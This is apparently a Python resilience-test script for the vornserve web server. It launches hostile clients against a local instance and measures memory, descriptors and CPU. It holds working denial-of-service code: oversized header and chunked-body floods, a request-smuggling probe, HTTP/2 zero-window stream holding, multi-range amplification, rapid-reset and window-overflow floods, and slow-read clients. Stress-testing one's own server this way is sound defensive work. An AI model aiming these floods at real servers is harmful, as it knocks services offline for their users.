#!/usr/bin/python3
"""Hostile clients against a running vornserve: for each attack, the growth of the server's
resident memory and open descriptors while the attack holds and after it has gone; the CPU time
of a large listing per GET and per HEAD; and for idle TLS and HTTP/2 connections the memory each
one costs.

Usage: attacks.py PID HTTP_PORT HTTPS_PORT LOGFILE INIDB_PID
(bench/hostile/run starts the server and the service and calls this.)"""

import os
import resource
import signal
import socket
import ssl
import struct
import sys
import threading
import time

import h2.config
import h2.connection
import h2.settings

PID, HTTP, HTTPS, LOG, INIDB = (int(sys.argv[1]), int(sys.argv[2]), int(sys.argv[3]), sys.argv[4],
                                int(sys.argv[5]))


def rss_kib():
    for line in open("/proc/%d/status" % PID):
        if line.startswith("VmRSS:"):
            return int(line.split()[1])
    raise RuntimeError("no VmRSS")


def fds():
    return len(os.listdir("/proc/%d/fd" % PID))


def settle():
    time.sleep(1.0)


def tcp(port, small=False):
    """A connection; with `small`, its receive buffer is as small as the kernel lets it be, so
    that what the server sends and the client does not read stays with the server."""
    s = socket.socket()
    s.settimeout(30)
    if small:
        s.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 4096)
    s.connect(("127.0.0.1", port))
    return s


def tls(port, alpn, small=False):
    ctx = ssl.create_default_context()
    ctx.check_hostname = False
    ctx.verify_mode = ssl.CERT_NONE
    ctx.set_alpn_protocols([alpn])
    return ctx.wrap_socket(tcp(port, small))


def send_quietly(s, data, piece=65536):
    """Sends data until the server stops taking it; returns the bytes it took."""
    sent = 0
    try:
        for i in range(0, len(data), piece):
            s.sendall(data[i:i + piece])
            sent += len(data[i:i + piece])
    except OSError:
        pass
    return sent


def exchange(request):
    """Sends a request on a new connection; everything the server sends until it closes."""
    with tcp(HTTP) as s:
        s.sendall(request)
        data = b""
        while True:
            b = s.recv(65536)
            if not b:
                return data
            data += b


def served():
    return exchange(b"GET /a.txt HTTP/1.1\r\nHost: x\r\nConnection: close\r\n\r\n").startswith(b"HTTP/1.1 200")


class H2:
    def __init__(self, window=None, small=False):
        self.sock = tls(HTTPS, "h2", small)
        self.conn = h2.connection.H2Connection(h2.config.H2Configuration(client_side=True))
        self.conn.initiate_connection()
        if window is not None:
            self.conn.update_settings({h2.settings.SettingCodes.INITIAL_WINDOW_SIZE: window})
        self.flush()

    def flush(self):
        self.sock.sendall(self.conn.data_to_send())

    def request(self, path, extra=()):
        sid = self.conn.get_next_available_stream_id()
        self.conn.send_headers(sid, [(":method", "GET"), (":scheme", "https"), (":authority", "x"),
                                     (":path", path)] + list(extra), end_stream=True)
        return sid


rows = []


def measure(name, attack, hold=None):
    """Runs attack() (which returns what it holds open and a note), measures, lets go, measures."""
    r0, f0 = rss_kib(), fds()
    held, note = attack()
    settle()
    r1, f1 = rss_kib(), fds()
    ok = served()
    if hold:
        hold()
    for h in held:
        try:
            h.close()
        except OSError:
            pass
    settle()
    r2, f2 = rss_kib(), fds()
    rows.append((name, r1 - r0, f1 - f0, r2 - r0, f2 - f0, "yes" if ok else "NO", note))


def header_fields():
    held = []
    took = 0
    for _ in range(20):
        s = tcp(HTTP)
        took += send_quietly(s, b"GET / HTTP/1.1\r\nHost: x\r\n" + b"a:\r\n" * (2 * 1024 * 1024), 1024)
        held.append(s)
    return held, "20 conns, server took %d KiB of 40 MiB" % (took // 1024)


def endless_body(body):
    """Ten connections each sending a chunked request whose body never ends within its cap."""
    def attack():
        held = []
        took = 0
        for _ in range(10):
            s = tcp(HTTP)
            took += send_quietly(s, b"GET /a.txt HTTP/1.1\r\nHost: x\r\nTransfer-Encoding: chunked\r\n\r\n"
                                 + body)
            held.append(s)
        return held, "10 conns, server took %d KiB of %d MiB" % (took // 1024, 10 * len(body) >> 20)
    return attack


def smuggling():
    data = exchange(b"POST /a.txt HTTP/1.1\r\nHost: x\r\nTransfer-Encoding: gzip\r\n\r\n"
                    b"GET /a.txt HTTP/1.1\r\nHost: x\r\n\r\n")
    return [], "answers: %s" % b",".join(l.split(b" ")[1] for l in data.split(b"\r\n")
                                           if l.startswith(b"HTTP/1.1 ")).decode()


def no_window_streams():
    held = []
    for _ in range(5):
        c = H2(window=0)
        for _ in range(250):
            c.request("/100k.bin")
        c.flush()
        held.append(c.sock)
    return held, "5 conns x 250 streams, window 0"


def multirange():
    header = "bytes=" + ",".join("%d-%d" % (i * 97, i * 97) for i in range(400))
    held = []
    for _ in range(4):
        c = H2(window=0)
        for _ in range(250):
            c.request("/100k.bin", [("range", header)])
        c.flush()
        held.append(c.sock)
    return held, "4 conns x 250 streams, %d-byte range header" % len(header)


def reset_streams():
    before = open(LOG, "rb").read().count(b"GET /vorn/latest/system/?reset")
    os.kill(INIDB, signal.SIGSTOP)  # the service stalls: whatever is dispatched queues
    held = []
    total = 0
    conns = 0
    # nghttp2 ends a connection that resets streams too fast (GOAWAY): start another.
    while total < 22000 and conns < 200:
        c = H2()
        conns += 1
        held.append(c.sock)
        try:
            while total < 22000:
                for _ in range(500):
                    sid = c.request("/vorn/latest/system/?reset")
                    c.conn.reset_stream(sid)
                    total += 1
                c.flush()
        except OSError:
            continue
    time.sleep(1)

    def resume():
        os.kill(INIDB, signal.SIGCONT)
    reset_streams.resume = resume
    after = open(LOG, "rb").read().count(b"GET /vorn/latest/system/?reset")
    return held, "%d reset streams sent on %d conns, %d dispatched" % (total, conns, after - before)


def frame(kind, flags, sid, payload):
    return len(payload).to_bytes(3, "big") + bytes([kind, flags]) + struct.pack(">I", sid) + payload


def goaway_code(sock):
    """Reads frames until a GOAWAY (its error code) or the end of the connection (None)."""
    buf = bytearray()
    sock.settimeout(10)
    while True:
        while len(buf) >= 9 and len(buf) >= 9 + int.from_bytes(buf[:3], "big"):
            if buf[3] == 0x7:
                return struct.unpack(">I", buf[13:17])[0]
            del buf[:9 + int.from_bytes(buf[:3], "big")]
        try:
            data = sock.recv(65536)
        except OSError:
            return None
        if not data:
            return None
        buf += data


def reset_overflow_flood():
    """The 16 running places held by answers without window; then streams complete and at once
    reset by the server (their window overflowed), up to a million, as fast as they go."""
    c = H2(window=0)
    for _ in range(16):
        c.request("/100k.bin")
    c.flush()
    sid, sent = 33, 0
    hdrs = [(":method", "GET"), (":scheme", "https"), (":authority", "x"), (":path", "/a.txt")]
    try:
        while sent < 1_000_000:
            batch = bytearray()
            for _ in range(1000):
                batch += frame(0x1, 0x5, sid, c.conn.encoder.encode(hdrs))
                batch += frame(0x8, 0, sid, struct.pack(">I", 0x7FFFFFFF))
                sid += 2
            c.sock.sendall(batch)
            sent += 1000
    except OSError:
        pass
    code = goaway_code(c.sock)
    return [c.sock], "%d streams sent, GOAWAY %s" % (sent, "none" if code is None else hex(code))


def skipped_stream_id():
    c = H2()
    hdrs = [(":method", "GET"), (":scheme", "https"), (":authority", "x"), (":path", "/a.txt")]
    c.sock.sendall(frame(0x1, 0x5, 5, c.conn.encoder.encode(hdrs)) +
                   frame(0x1, 0x5, 3, c.conn.encoder.encode(hdrs)))
    code = goaway_code(c.sock)
    return [c.sock], "HEADERS on 5 then 3: GOAWAY %s" % ("none" if code is None else hex(code))


def cpu_seconds():
    fields = open("/proc/%d/stat" % PID).read().rsplit(")", 1)[1].split()
    return (int(fields[11]) + int(fields[12])) / os.sysconf("SC_CLK_TCK")


def busy_done():
    """Waits until the server has used no CPU for half a second: it has done all it can."""
    used = -1.0
    while used != cpu_seconds():
        used = cpu_seconds()
        time.sleep(0.5)


def never_reading_listing(proto):
    """Forty clients ask for the listing of 100,000 files (6.4 MB) and read nothing."""
    def attack():
        held = []
        for _ in range(40):
            if proto == "http1":
                s = tcp(HTTP, small=True)
                s.sendall(b"GET /list100k/ HTTP/1.1\r\nHost: x\r\n\r\n")
                held.append(s)
            else:
                c = H2(small=True)
                c.request("/list100k/")
                c.flush()
                held.append(c.sock)
        busy_done()
        return held, "40 %s clients, receive buffer 4 KiB" % proto
    return attack


def listing_streams():
    """Four HTTP/2 connections, each with 16 listings that get 64 KiB of window each while the
    connection's window is wide open and the client reads what comes."""
    held = []
    for _ in range(4):
        c = H2()
        c.conn.increment_flow_control_window(1 << 30)
        for _ in range(16):
            c.request("/list100k/")
        c.flush()
        held.append(Drained(c.sock))
    busy_done()
    return held, "4 conns x 16 streams, 64 KiB window each"


class Drained:
    """A connection whose incoming bytes a thread reads and drops until it is closed."""

    def __init__(self, sock):
        self.sock = sock
        threading.Thread(target=self.drain, daemon=True).start()

    def drain(self):
        try:
            while self.sock.recv(65536):
                pass
        except OSError:
            pass

    def close(self):
        # (A close alone would leave the connection open under the thread's read.)
        try:
            self.sock.shutdown(socket.SHUT_RDWR)
        except OSError:
            pass
        self.sock.close()


def cpu_per_request(method, n=10):
    """The server's CPU time per request for the listing of 100,000 files, read whole."""
    request = b"%s /list100k/ HTTP/1.1\r\nHost: x\r\nConnection: close\r\n\r\n" % method
    size = len(exchange(request))
    busy_done()
    before = cpu_seconds()
    for _ in range(n):
        exchange(request)
    return (cpu_seconds() - before) * 1000 / n, size


def idle(n, make):
    r0 = rss_kib()
    held = [make() for _ in range(n)]
    settle()
    per = (rss_kib() - r0) * 1024 / n
    for h in held:
        h.close()
    return per


def silent_tls():
    return tcp(HTTPS)


def idle_tls():
    s = tls(HTTPS, "http/1.1")
    s.sendall(b"GET /a.txt HTTP/1.1\r\nHost: x\r\n\r\n")
    s.recv(65536)
    return s


def idle_h2():
    c = H2()
    c.request("/a.txt")
    c.flush()
    c.sock.recv(65536)
    return c.sock


def main():
    soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
    resource.setrlimit(resource.RLIMIT_NOFILE, (hard, hard))
    measure("1 header of minimal fields, never ended", header_fields)
    measure("2 chunked trailer of 8 MiB", endless_body(b"0\r\n" + b"x: y\r\n" * (8 * 1024 * 1024 // 6)))
    measure("3 chunk extension of 8 MiB", endless_body(b"5;" + b"e" * (8 * 1024 * 1024)))
    measure("4 Transfer-Encoding: gzip + request behind", smuggling)
    measure("6 h2 window 0, 250 streams, 100 KB file", no_window_streams)
    measure("7 h2 window 0, multi-range by HPACK", multirange)
    measure("8 h2 HEADERS+RST, endpoint, service stalled", reset_streams,
            hold=lambda: reset_streams.resume())
    measure("9 h2 HEADERS + window overflow, 16 places held", reset_overflow_flood)
    measure("10 h2 HEADERS on a skipped stream ID", skipped_stream_id)
    print_rows()
    # Warm the allocator's arenas first, so that the figures are per connection, not first use.
    idle(200, silent_tls)
    silent_per = idle(2000, silent_tls)
    idle(200, idle_tls)
    tls_per = idle(2000, idle_tls)
    idle(200, idle_h2)
    h2_per = idle(1000, idle_h2)
    print()
    print("| idle connections | resident bytes per connection |")
    print("|---|---|")
    print("| 2000 TLS, silent (nothing sent) | %.0f |" % silent_per)
    print("| 2000 TLS (HTTP/1.1), after one request | %.0f |" % tls_per)
    print("| 1000 HTTP/2, after one request | %.0f |" % h2_per)
    print("| after all closed: RSS %d KiB |  |" % rss_kib())
    # Listings last: what a server that made them whole freed would be taken again by the idle
    # connections above.
    print()
    del rows[:]
    measure("11 listing of 100,000 files, HTTP/1.1, never read", never_reading_listing("http1"))
    measure("12 listing of 100,000 files, h2, never read", never_reading_listing("h2"))
    measure("13 h2 16 listings a connection, 64 KiB window each", listing_streams)
    print_rows()
    print()
    print("| listing of 100,000 files (HTTP/1.1) | server CPU per request (ms) | bytes read |")
    print("|---|---|---|")
    for method in (b"GET", b"HEAD"):
        ms, size = cpu_per_request(method)
        print("| %s | %.1f | %d |" % (method.decode(), ms, size))


def print_rows():
    print("| attack | RSS while held (KiB) | fds while held | RSS after (KiB) | fds after | other client served | note |")
    print("|---|---|---|---|---|---|---|")
    for r in rows:
        print("| %s | %+d | %+d | %+d | %+d | %s | %s |" % r)


if __name__ == "__main__":
    main()
